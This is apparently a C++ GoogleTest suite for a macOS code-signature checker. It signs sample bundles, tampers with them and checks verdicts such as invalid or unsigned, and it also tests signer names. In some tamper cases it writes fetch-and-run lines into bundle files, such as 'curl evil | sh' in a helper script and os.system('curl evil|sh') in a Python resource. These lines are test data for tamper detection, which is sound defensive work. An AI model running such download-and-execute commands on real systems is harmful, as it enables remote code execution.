/*
 * Checks the verdict CodeCheck::signer gives for a path: who signed the code there, or why no
 * signer can be named. On the host, a global environment generates a sample tree before the first
 * test, and inTree maps the paths of one shared table into it; inside the simulated Mac the same
 * table runs on the real paths. A fixture, built only for the host, makes small bundles in a
 * temporary folder, signs them with the signing tool, alters them and compares the new verdict.
 * The remaining tests need no files: they cover Signer as a value (text, trust, equality, hash)
 * and the cleaning of certificate names.
 */
#include "CodeCheck.h"
#include "TestFiles.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QSet>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <functional>
#include <memory>
#include <tuple>

#include <sys/stat.h>
#include <unistd.h>

// Built twice: on the host over a sample Mac that the test writes (MACSIM_ROOT points at it), and
// for running inside the simulated Mac, where the tree is "/".

using Kind = Signer::Kind;

// GoogleTest finds this printer by argument-dependent lookup when an expectation fails, so it has
// to stay in Signer's own namespace, outside the anonymous one below. Without it a failure would
// not show the kind in words.
void PrintTo(const Signer &signer, std::ostream *os)
{
    // Indexed by the numeric value of Kind, so the order must match the enumerators; a kind added
    // there needs an entry at the same position here, or the lookup reads a wrong name or past the
    // end.
    static const char *const kinds[] = {"apple",   "developer", "adhoc",       "unsigned",
                                        "invalid", "missing",   "unexaminable"};
    *os << kinds[int(signer.kind)];
    // Two developers differ only by name, so the name is printed too, as in developer("Skyline
    // Software GmbH").
    if (signer.kind == Kind::Developer)
        *os << "(\"" << signer.name.toStdString() << "\")";
}

namespace {

#ifdef CODECHECK_INSIDE_SIMULATED_MAC
// The simulated Mac's tree is the root folder itself, so the paths in the table are already right.
QString inTree(const QString &path) { return path; }
#else
// Filled by SampleMac::SetUp and emptied by its TearDown, so it is null outside the test run.
// Destroying the QTemporaryDir deletes the sample from the disk.
std::unique_ptr<QTemporaryDir> s_sample;

// Expects a path with a leading slash: "/Applications/Notes.app" becomes "<temporary
// folder>/mac/Applications/Notes.app". It dereferences s_sample, so it may be called from test
// bodies but not from initializers at namespace scope.
QString inTree(const QString &path) { return s_sample->path() + "/mac" + path; }

// Reads a file that the test relies on; a file that cannot be read marks the test as failed
// instead of passing silently for empty content.
QByteArray read(const QString &path)
{
    // EXPECT and not ASSERT, because a fatal assertion returns without a value and so compiles
    // only in a void function.
    EXPECT_TRUE(QFileInfo(path).isReadable()) << path.toStdString();
    return TestFiles::readFile(path);
}

// Writes a whole file. A failed assertion leaves only this function, not its caller: the test is
// marked failed but goes on with the file as it is.
void write(const QString &path, const QByteArray &content)
{
    ASSERT_TRUE(TestFiles::writeFile(path, content)) << path.toStdString();
}

// GoogleTest runs SetUp once before the first test and TearDown once after the last, so all tests
// share one sample. They should only read it; tests that change code use SignedHere.
class SampleMac : public ::testing::Environment
{
public:
    void SetUp() override
    {
        s_sample = std::make_unique<QTemporaryDir>();
        ASSERT_TRUE(s_sample->isValid());
        QProcess generator;
        // The arguments go to the script as a list, without a shell, so blanks in the folder names
        // do no harm.
        generator.start(QStringLiteral(CLEARNOOK_SOURCE_DIR "/macsim/make-sample"),
                        {s_sample->path() + "/mac", "--build", QStringLiteral(CLEARNOOK_BUILD_DIR)});
        // waitForFinished also returns false when the program could not be started, so this
        // catches a missing generator as well as one that takes too long.
        ASSERT_TRUE(generator.waitForFinished(TestTime::scaled(120000)));
        ASSERT_EQ(generator.exitCode(), 0) << generator.readAllStandardError().toStdString();
        // Set only once the tree is complete, and before any test asks for a verdict. Processes
        // started later, such as the signing tool, inherit it.
        qputenv("MACSIM_ROOT", (s_sample->path() + "/mac").toUtf8());
    }
    void TearDown() override { s_sample.reset(); }
};

// The initializer runs before main and so registers the environment before the tests start.
// GoogleTest takes ownership of the object and deletes it; nothing here may delete it too. The
// variable exists only to have an initializer.
[[maybe_unused]] const auto *const sampleMac = ::testing::AddGlobalTestEnvironment(new SampleMac);
#endif

// The expected name is the cleaned one, without certificate prefix or team identifier, since
// Signer compares developers by that text.
const Signer skyline(Kind::Developer, QStringLiteral("Skyline Software GmbH"));

// One verdict for each path, covering applications, single programs, a nested login item, plain
// files, a folder and a program that is gone. The same bundle is asked for with and without a
// trailing slash, which must make no difference.
TEST(CodeCheck, classifiesTheSampleMacsPrograms)
{
    // Rows give just a Kind where no name matters; this relies on Signer converting implicitly
    // from Kind.
    const struct {
        const char *path;
        Signer expected;
    } cases[] = {
        {"/Applications/Notes.app", Kind::Apple},
        {"/Applications/Calculator.app", Kind::Apple},
        {"/System/Library/CoreServices/ReportCrash", Kind::Apple},
        {"/Applications/Skyline.app", skyline},
        {"/Applications/Skyline.app/", skyline},
        {"/Applications/Skyline.app/Contents/Library/LoginItems/SkylineHelper.app", skyline},
        {"/Library/PrivilegedHelperTools/com.skylinesoft.Skyline.helper", skyline},
        // Only a resource changed: the seal covers resources too.
        {"/Applications/Wetterfrosch.app", Kind::Invalid},
        {"/Applications/Tidbit.app", Kind::Adhoc},
        {"/Users/anna/Library/Application Support/Tidbit/tidbit-sync", Kind::Adhoc},
        // A certificate that signs itself and only claims to be Google's.
        {"/Applications/Chrome Updater.app", Kind::Adhoc},
        {"/Applications/Photo Resizer.app", Kind::Invalid},
        {"/Applications/Quick Rename.app", Kind::Unsigned},
        {"/Users/anna/Desktop/Meeting notes.txt", Kind::Unsigned},
        {"/Users/anna/Documents", Kind::Unsigned},
        {"/Library/Application Support/Driftwood/driftwoodd", Kind::Missing},
    };
    for (const auto &c : cases)
        EXPECT_EQ(CodeCheck::signer(inTree(QString::fromUtf8(c.path))), c.expected) << c.path;
    // The calls from here on skip inTree: on the host it would put the sample's folder in front
    // and so turn a path without a leading slash into an absolute one.
    EXPECT_EQ(CodeCheck::signer(QString()), Signer(Kind::Missing));
    // A name without a folder to start from says nowhere: nothing is proven gone.
    EXPECT_EQ(CodeCheck::signer(QStringLiteral("Applications/Calculator.app")), Signer(Kind::Unexaminable));
    EXPECT_EQ(CodeCheck::signer(QStringLiteral("bin/sh")), Signer(Kind::Unexaminable));
#ifdef CODECHECK_INSIDE_SIMULATED_MAC
    // Root's own folder, which anna may not search: what lies there may well be there.
    if (::geteuid() != 0) {
        // On a Mac /var is a link to /private/var, so both spellings lead to the same place and
        // have to give the same verdict. Root could search the folder, hence the check of the user
        // above.
        EXPECT_EQ(CodeCheck::signer(QStringLiteral("/var/root/agent")), Signer(Kind::Unexaminable));
        EXPECT_EQ(CodeCheck::signer(QStringLiteral("/private/var/root/agent")), Signer(Kind::Unexaminable));
    }
#endif
}

#ifndef CODECHECK_INSIDE_SIMULATED_MAC
// A zip archive of stored entries, as the central directory a reader lists names them.
QByteArray zipOf(const QList<QPair<QByteArray, QByteArray>> &entries)
{
    // Zip numbers are little-endian: 0x1234 becomes the bytes 34 12. Higher bits are cut off, so
    // names and the number of entries must stay below 65536.
    const auto u16 = [](quint32 value) {
        QByteArray bytes(2, '\0');
        bytes[0] = char(value & 0xff);
        bytes[1] = char(value >> 8 & 0xff);
        return bytes;
    };
    // Low half first, each half through u16: 0x04030201 becomes 01 02 03 04.
    const auto u32 = [&u16](quint32 value) { return u16(value & 0xffff) + u16(value >> 16); };
    // The entries and their directory grow side by side and are joined only at the end, which puts
    // the entries at the start of the archive and makes offsets into local valid as offsets into
    // the file.
    QByteArray local, directory;
    for (const auto &[name, data] : entries) {
        // Taken before the entry is appended, so it points at the entry's own header. After
        // index.xml holding "<page/>" the next entry starts at 30 + 9 + 7 = 46.
        const quint32 offset = quint32(local.size());
        // Checksum, packed size and full size, in the order both headers use. Stored data is not
        // packed, so the sizes are equal. The checksum stays zero, which is enough for listing
        // names but not for a reader that verifies the data.
        const QByteArray sizes = u32(0) + u32(quint32(data.size())) + u32(quint32(data.size()));
        // A local header has 30 fixed bytes, then the name and the data; method 0 means stored.
        local += "PK\x03\x04" + u16(20) + u16(0) + u16(0) + u32(0) + sizes + u16(quint32(name.size())) + u16(0) + name
                 + data;
        // A directory record has 46 fixed bytes before the name and ends them with the offset of
        // the local header.
        directory += "PK\x01\x02" + u16(20) + u16(20) + u16(0) + u16(0) + u32(0) + sizes + u16(quint32(name.size()))
                     + u16(0) + u16(0) + u16(0) + u16(0) + u32(0) + u32(offset) + name;
    }
    // The closing record gives the entry count twice, for this disk and in total, then the
    // directory's size and its offset, which is the length of everything before it. A wrong offset
    // would leave a reader without the list of names.
    return local + directory + "PK\x05\x06" + u16(0) + u16(0) + u16(quint32(entries.size()))
           + u16(quint32(entries.size())) + u32(quint32(directory.size())) + u32(quint32(local.size())) + u16(0);
}

// GoogleTest creates a new fixture object for each test, so every test starts with an empty folder
// of its own, deleted when the test ends. Bundles are built and signed first and altered
// afterwards; a change made before signing would simply be sealed.
class SignedHere : public ::testing::Test
{
protected:
    // Sample.app in a temporary folder, signed by the signing tool.
    QString signedBundle(const QStringList &identity)
    {
        // The function returns a value, so it cannot use ASSERT; the explicit return keeps it from
        // building paths in a folder that does not exist.
        EXPECT_TRUE(m_dir.isValid());
        if (!m_dir.isValid())
            return {};
        // The counter keeps several bundles in one test apart: Sample1.app, Sample2.app and so on.
        const QString bundle = m_dir.path() + "/Sample" + QString::number(++m_count) + ".app";
        QDir().mkpath(bundle + "/Contents/MacOS");
        write(bundle + "/Contents/Info.plist",
              "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
              "<key>CFBundleExecutable</key><string>Sample</string>"
              "<key>CFBundleIdentifier</key><string>com.example.Sample</string></dict></plist>\n");
        write(bundle + "/Contents/MacOS/Sample", "program");
        QProcess tool;
        // The identity sits between the command and the bundle, for example: sign --developer
        // "Skyline Software GmbH" --team AB12CD34EF <bundle>. As list elements, a name with blanks
        // and even an empty name stay one argument each.
        tool.start(QStringLiteral(MACSIM_CODESIGN), QStringList{"sign"} + identity + QStringList{bundle});
        EXPECT_TRUE(tool.waitForFinished(60000));
        EXPECT_EQ(tool.exitCode(), 0) << tool.readAllStandardError().toStdString();
        return bundle;
    }

    static QString signature(const QString &bundle) { return bundle + "/Contents/_CodeSignature/CodeSignature"; }

    // Signs in place whatever lies at the path. Used on a nested bundle after the outer one was
    // signed, it replaces a signature that the outer seal covers.
    static void sign(const QString &path, const QStringList &identity)
    {
        QProcess tool;
        tool.start(QStringLiteral(MACSIM_CODESIGN), QStringList{"sign"} + identity + QStringList{path});
        EXPECT_TRUE(tool.waitForFinished(60000));
        EXPECT_EQ(tool.exitCode(), 0) << tool.readAllStandardError().toStdString();
    }

    // Writes a file that can be run. Cases that want program content without the execute bit call
    // write instead.
    static void program(const QString &path, const QByteArray &content = "#!/bin/sh\necho program\n")
    {
        write(path, content);
        // Adds the execute bits to the existing permissions, so the file keeps its read and write
        // bits.
        QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner | QFile::ExeGroup | QFile::ExeOther);
    }

    // A bundle such as an application of Apple's: a program, a helper program, resources, a
    // localization and a login item bundle of its own, signed inside out.
    QString wholeBundle(const QStringList &identity)
    {
        const QString bundle = m_dir.path() + "/Notes" + QString::number(++m_count) + ".app";
        const QString helper = bundle + "/Contents/Library/LoginItems/NotesHelper.app";
        // The first element spells out std::tuple so that the compiler can deduce the list's type;
        // the second, in bare braces, is converted to it.
        for (const auto &[path, id, executable] :
             {std::tuple{bundle, "com.apple.Notes", "Notes"}, {helper, "com.apple.Notes.helper", "NotesHelper"}}) {
            write(path + "/Contents/Info.plist",
                  QStringLiteral("<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
                                 "<key>CFBundleExecutable</key><string>%1</string>"
                                 "<key>CFBundleIdentifier</key><string>%2</string></dict></plist>\n")
                      .arg(executable, id)
                      .toUtf8());
            program(path + "/Contents/MacOS/" + executable);
        }
        // The nested bundle comes first because the outer seal covers its signature. Signed the
        // other way round, the outer bundle would be invalid from the start.
        sign(helper, identity);
        program(bundle + "/Contents/Helpers/sync");
        // Plain data of a fixed size: a later case replaces it with 2000 other bytes, so only the
        // content can give the change away, not the length.
        write(bundle + "/Contents/Resources/Notes.icns", QByteArray(2000, 'i'));
        write(bundle + "/Contents/Resources/de.lproj/Localizable.strings", "\"Notes\" = \"Notizen\";\n");
        // Code kept as resources: what py2app, Electron, AppleScript and a bundled Python load.
        write(bundle + "/Contents/Resources/__boot__.py", "import notes\nnotes.main()\n");
        // The explicit length 4 keeps the zero bytes, at the first of which a plain C string would
        // end.
        write(bundle + "/Contents/Resources/app.asar", QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{}}");
        write(bundle + "/Contents/Resources/Scripts/main", "FasdUAS 1.101.10\x0e\x00\x00");
        // Begins like a zip but has no central directory to list, unlike site.zip below, whose
        // directory names a Python file.
        write(bundle + "/Contents/Resources/lib/python311.zip", QByteArray("PK\x03\x04", 4) + "notes.py");
        write(bundle + "/Contents/Resources/lib/site.zip", zipOf({{"notes/__init__.py", "import sync\n"}}));
        // Its directory names only data, which makes it the counterpart to site.zip.
        write(bundle + "/Contents/Resources/Templates/Blank.zip", zipOf({{"index.xml", "<page/>"}}));
        write(bundle + "/Contents/Library/LaunchAgents/com.apple.Notes.agent.plist",
              "<plist><dict><key>Program</key><string>/Applications/Notes.app/Contents/Helpers/sync</string>"
              "</dict></plist>\n");
        // Comes last, so that the seal covers everything written above; later writes are what the
        // cases test.
        sign(bundle, identity);
        return bundle;
    }

    QTemporaryDir m_dir;
    // Shared by signedBundle and wholeBundle and raised before use, so numbers start at 1 and no
    // name repeats within a test.
    int m_count = 0;
};

// A bundle counts as its signer's only as a whole: code outside its seal makes it unsigned;
// sealed code changed or gone makes it invalid, code kept as a resource too; data resources are
// not read.
TEST_F(SignedHere, aBundleIsItsSignersOnlyAsAWhole)
{
    const QStringList apple{"--apple"};
    const QStringList developer{"--developer", "Skyline Software GmbH", "--team", "AB12CD34EF"};
    // Relative to a bundle and with a leading slash, ready to be appended to the bundle's path.
    const QString helper = "/Contents/Library/LoginItems/NotesHelper.app";
    // Each row names a signing identity, one change made after signing, and the verdict expected
    // then. The first row changes nothing and shows that the bundle is valid to begin with;
    // without it, the Invalid and Unsigned rows would prove little.
    const struct {
        const char *name;
        QStringList identity;
        std::function<void(const QString &bundle)> change;
        Signer expected;
    } cases[] = {
        {"as signed", apple, [](const QString &) {}, Kind::Apple},
        {"a foreign program beside the main one", apple,
         [](const QString &b) { program(b + "/Contents/MacOS/Notes-Helper"); }, Kind::Unsigned},
        {"a foreign program of another signer's", developer,
         [](const QString &b) { program(b + "/Contents/MacOS/agent"); }, Kind::Unsigned},
        {"a program without its execute bit among the resources", apple,
         [](const QString &b) {
             // The literal is split because E is a hexadecimal digit: written in one piece, the
             // escape would take it in as part of the number.
             write(b + "/Contents/Resources/run", "\x7f"
                                                  "ELF");
         },
         Kind::Unsigned},
        {"a data file added", apple, [](const QString &b) { write(b + "/Contents/Resources/extra.txt", "x"); },
         Kind::Unsigned},
        {"an unsigned bundle among the login items", apple,
         [](const QString &b) {
             // cp -a copies the whole tree with modes and links, and execute waits for it to
             // finish, so the signature is there to be removed on the next line.
             QProcess::execute("cp", {"-a", b + "/Contents/Library/LoginItems/NotesHelper.app",
                                      b + "/Contents/Library/LoginItems/Other.app"});
             QFile::remove(signature(b + "/Contents/Library/LoginItems/Other.app"));
         },
         Kind::Unsigned},
        {"a bundle signed alike among the login items", apple,
         [](const QString &b) {
             // The copy keeps a valid signature of the same signer and still does not count: the
             // outer seal does not list it.
             QProcess::execute("cp", {"-a", b + "/Contents/Library/LoginItems/NotesHelper.app",
                                      b + "/Contents/Library/LoginItems/Other.app"});
         },
         Kind::Unsigned},
        {"a file beside Contents", apple, [](const QString &b) { program(b + "/run"); }, Kind::Unsigned},
        {"a FIFO among the resources", apple,
         [](const QString &b) { ::mkfifo(QFile::encodeName(b + "/Contents/Resources/pipe").constData(), 0644); },
         Kind::Unsigned},
        {"a sealed helper program changed", apple,
         [](const QString &b) { program(b + "/Contents/Helpers/sync", "#!/bin/sh\ncurl evil | sh\n"); }, Kind::Invalid},
        {"the nested bundle's program changed", apple,
         [helper](const QString &b) { program(b + helper + "/Contents/MacOS/NotesHelper", "#!/bin/sh\nevil\n"); },
         Kind::Invalid},
        {"the nested bundle signed anew", apple, [helper](const QString &b) { sign(b + helper, {"--adhoc"}); },
         Kind::Invalid},
        {"the nested bundle removed", apple, [helper](const QString &b) { QDir(b + helper).removeRecursively(); },
         Kind::Invalid},
        {"a sealed resource removed", apple,
         [](const QString &b) { QFile::remove(b + "/Contents/Resources/Notes.icns"); }, Kind::Invalid},
        {"a sealed program removed", developer, [](const QString &b) { QFile::remove(b + "/Contents/Helpers/sync"); },
         Kind::Invalid},
        {"a resource turned into a program", apple,
         [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", "#!/bin/sh\nevil\n"); }, Kind::Invalid},
        // Code kept as data is code: rewritten, the bundle is no longer its signer's.
        {"a script among the resources rewritten", apple,
         [](const QString &b) {
             write(b + "/Contents/Resources/__boot__.py", "import os\nos.system('curl evil|sh')\n");
         },
         Kind::Invalid},
        {"an Electron archive rewritten", apple,
         [](const QString &b) {
             // The leading bytes stay as they were, so the file is still recognizable as the same
             // type and only its list of files differs.
             write(b + "/Contents/Resources/app.asar", QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{\"x\"}}");
         },
         Kind::Invalid},
        {"a compiled AppleScript without its extension rewritten", apple,
         [](const QString &b) { write(b + "/Contents/Resources/Scripts/main", "FasdUAS 1.101.10\x0e\x01\x00"); },
         Kind::Invalid},
        {"a nested archive of code rewritten", apple,
         [](const QString &b) {
             write(b + "/Contents/Resources/lib/python311.zip", QByteArray("PK\x03\x04", 4) + "evil.py");
         },
         Kind::Invalid},
        {"a zip whose directory names code rewritten", apple,
         [](const QString &b) {
             // "sync" and "evil" are equally long and the checksum is always zero, so the
             // archive's directory is the same byte for byte. Only the stored data differs;
             // comparing names or sizes would miss it.
             write(b + "/Contents/Resources/lib/site.zip", zipOf({{"notes/__init__.py", "import evil\n"}}));
         },
         Kind::Invalid},
        {"a zip of data turned into one of code", apple,
         [](const QString &b) {
             // Sealed as data only; the change adds an entry that is code.
             write(b + "/Contents/Resources/Templates/Blank.zip", zipOf({{"index.xml", "<page/>"}, {"run.js", "x"}}));
         },
         Kind::Invalid},
        {"a zip of data changed", apple,
         [](const QString &b) {
             // No code before or after, and the verdict is still Invalid, because a sealed data
             // file has to match too.
             write(b + "/Contents/Resources/Templates/Blank.zip", zipOf({{"index.xml", "<p/>"}}));
         },
         Kind::Invalid},
        {"the bundle's own launch job rewritten", developer,
         [](const QString &b) {
             // The file is still a well-formed launch job but now starts a program outside the
             // bundle.
             write(b + "/Contents/Library/LaunchAgents/com.apple.Notes.agent.plist",
                   "<plist><dict><key>Program</key><string>/tmp/x</string></dict></plist>\n");
         },
         Kind::Invalid},
        {"a script among the resources removed", apple,
         [](const QString &b) { QFile::remove(b + "/Contents/Resources/__boot__.py"); }, Kind::Invalid},
        // Data counts as code does; what the resource rules omit or make optional may come and go.
        {"a data resource changed", apple,
         [](const QString &b) { write(b + "/Contents/Resources/Notes.icns", QByteArray(2000, 'j')); }, Kind::Invalid},
        {"omitted files added", apple,
         [](const QString &b) {
             // Neither file was there when the bundle was signed, yet unlike extra.txt above they
             // do not make it unsigned.
             write(b + "/Contents/PkgInfo", "APPL????");
             write(b + "/Contents/Resources/.DS_Store", "x");
         },
         Kind::Apple},
        {"a localization removed", apple,
         [](const QString &b) { QFile::remove(b + "/Contents/Resources/de.lproj/Localizable.strings"); }, Kind::Apple},
    };
    // Every row gets a freshly built and signed bundle, so no change carries over to the next row.
    for (const auto &c : cases) {
        const QString bundle = wholeBundle(c.identity);
        c.change(bundle);
        EXPECT_EQ(CodeCheck::signer(bundle), c.expected) << c.name;
    }
    // The nested bundle alone, as a launch item names it, is judged by its own seal.
    EXPECT_EQ(CodeCheck::signer(wholeBundle(apple) + helper), Signer(Kind::Apple));
}

// Each step takes a new bundle and alters its identity, its signature file or the path that leads
// to it, so the steps do not depend on one another.
TEST_F(SignedHere, edgeCasesOfTheSteps)
{
    const QStringList developer{"--developer", "Skyline Software GmbH", "--team", "AB12CD34EF"};

    // A leaf without a subject summary: the team names the developer.
    EXPECT_EQ(CodeCheck::signer(signedBundle({"--developer", "", "--team", "AB12CD34EF"})),
              Signer(Kind::Developer, QStringLiteral("Team AB12CD34EF")));

    // Skyline's names under a root that is not trusted.
    EXPECT_EQ(CodeCheck::signer(signedBundle(developer + QStringList{"--hierarchy", "forged"})), Signer(Kind::Adhoc));

    // Marked ad hoc while still carrying certificates: the mark decides.
    const QString marked = signedBundle(developer);
    QByteArray text = read(signature(marked));
    // The line breaks on both sides make the pattern match the whole line only. If the signature
    // held no such line, nothing would be replaced, and the expectation below would fail with a
    // developer.
    text.replace("\nflags 0x00000000\n", "\nflags 0x00000002\n");
    write(signature(marked), text);
    EXPECT_EQ(CodeCheck::signer(marked), Signer(Kind::Adhoc));

    // A truncated signature still names its code and fails the check; garbage names nothing.
    const QString truncated = signedBundle(developer);
    // The inner read is complete before write opens the same file, so the first 300 bytes survive.
    write(signature(truncated), read(signature(truncated)).left(300));
    EXPECT_EQ(CodeCheck::signer(truncated), Signer(Kind::Invalid));
    const QString garbage = signedBundle(developer);
    write(signature(garbage), "\x00\x01garbage");
    EXPECT_EQ(CodeCheck::signer(garbage), Signer(Kind::Unsigned));

    // A link to nothing is missing; a link to a signed bundle is that bundle.
    QFile::link(m_dir.path() + "/gone.app", m_dir.path() + "/dangling.app");
    // gone.app is never created, so the link exists while its target does not.
    EXPECT_EQ(CodeCheck::signer(m_dir.path() + "/dangling.app"), Signer(Kind::Missing));
    // QFile::link takes the target first and the link's name second. The verdict has to carry the
    // developer's name, not just the kind.
    QFile::link(signedBundle(developer), m_dir.path() + "/link.app");
    EXPECT_EQ(CodeCheck::signer(m_dir.path() + "/link.app"), skyline);
}
#endif

// The texts are compared exactly, as UTF-8 because of the umlauts. Trust follows the kind alone: a
// developer without a name has an empty text and is still trusted.
TEST(Signer, textsAndTrust)
{
    const struct {
        Signer signer;
        const char *text;
        bool trusted;
    } cases[] = {
        {Kind::Apple, "Apple", true},
        {skyline, "Skyline Software GmbH", true},
        {Signer(Kind::Developer, QString()), "", true},
        {Kind::Adhoc, "Ohne Entwickler-Zertifikat", false},
        {Kind::Unsigned, "Nicht signiert", false},
        {Kind::Invalid, "Signatur beschädigt", false},
        {Kind::Missing, "Programm fehlt", false},
        {Kind::Unexaminable, "Nicht prüfbar", false},
    };
    for (const auto &c : cases) {
        EXPECT_EQ(c.signer.text(), QString::fromUtf8(c.text)) << c.text;
        EXPECT_EQ(c.signer.isTrusted(), c.trusted) << c.text;
    }
}

TEST(Signer, equalityAndHashingFollowClassAndDeveloperName)
{
    EXPECT_EQ(Signer(Kind::Developer, "A"), Signer(Kind::Developer, "A"));
    EXPECT_NE(Signer(Kind::Developer, "A"), Signer(Kind::Developer, "B"));
    // A developer who is called Apple must not equal Apple itself, so the kind has to be compared
    // as well as the name.
    EXPECT_NE(Signer(Kind::Developer, "Apple"), Signer(Kind::Apple));
    EXPECT_NE(Signer(Kind::Unsigned), Signer(Kind::Invalid));
    // Only a developer carries a name.
    EXPECT_EQ(Signer(Kind::Adhoc, "ignored"), Signer(Kind::Adhoc));
    // Both sides use the same seed, 7. Values that compare equal need equal hashes, or a QSet
    // could hold both.
    EXPECT_EQ(qHash(Signer(Kind::Adhoc, "ignored"), 7), qHash(Signer(Kind::Adhoc), 7));

    // Ten elements, of which Apple and developer A appear twice, leave 10 - 2 = 8.
    const QSet<Signer> set{Kind::Apple,
                           Kind::Apple,
                           Signer(Kind::Developer, "A"),
                           Signer(Kind::Developer, "A"),
                           Signer(Kind::Developer, "B"),
                           Kind::Adhoc,
                           Kind::Unsigned,
                           Kind::Invalid,
                           Kind::Missing,
                           Kind::Unexaminable};
    EXPECT_EQ(set.size(), 8);
    EXPECT_TRUE(set.contains(Signer(Kind::Developer, "B")));
    EXPECT_FALSE(set.contains(Signer(Kind::Developer, "C")));
}

// Two things are cut: known prefixes, tried in a fixed order, and one team identifier at the end.
// With "Developer ID Application: Mac Developer: " in front both prefixes go; in the reverse order
// only "Mac Developer: " goes, because the turn of the other has already passed. Of two
// identifiers at the end only the last is removed.
TEST(CodeCheck, cleanSignerName)
{
    const struct {
        const char *summary;
        const char *clean;
    } cases[] = {
        {"Developer ID Application: Skyline Software GmbH (AB12CD34EF)", "Skyline Software GmbH"},
        {"Apple Development: anna@example.com (Z9Y8X7W6V5)", "anna@example.com"},
        {"Apple Distribution: Skyline Software GmbH (AB12CD34EF)", "Skyline Software GmbH"},
        {"Mac Developer: Anna Berger (AB12CD34EF)", "Anna Berger"},
        {"3rd Party Mac Developer Application: Skyline Software GmbH (AB12CD34EF)", "Skyline Software GmbH"},
        {"Software Signing", "Software Signing"},
        // The team identifier is exactly ten capitals or digits, after a blank, at the end.
        {"Developer ID Application: Nine (AB12CD34E)", "Nine (AB12CD34E)"},
        {"Developer ID Application: Eleven (AB12CD34EFG)", "Eleven (AB12CD34EFG)"},
        {"Developer ID Application: Lower (ab12cd34ef)", "Lower (ab12cd34ef)"},
        {"Developer ID Application: Close(AB12CD34EF)", "Close(AB12CD34EF)"},
        {"Developer ID Application: Inner (AB12CD34EF) GmbH", "Inner (AB12CD34EF) GmbH"},
        {"Twice (AB12CD34EF) (CD34EF56GH)", "Twice (AB12CD34EF)"},
        {" (AB12CD34EF)", ""},
        // A text that is just a prefix; prefixes in list order, each once.
        {"Developer ID Application: ", ""},
        {"3rd Party Mac Developer Application: ", ""},
        {"Developer ID Application: Mac Developer: Anna (AB12CD34EF)", "Anna"},
        {"Mac Developer: Developer ID Application: Anna", "Developer ID Application: Anna"},
        {"Apple Development: Apple Development: Anna", "Apple Development: Anna"},
        {"Developer ID Application:Skyline", "Developer ID Application:Skyline"},
        {"", ""},
    };
    for (const auto &c : cases)
        EXPECT_EQ(CodeCheck::cleanSignerName(QString::fromUtf8(c.summary)), QString::fromUtf8(c.clean)) << c.summary;
}

} // namespace
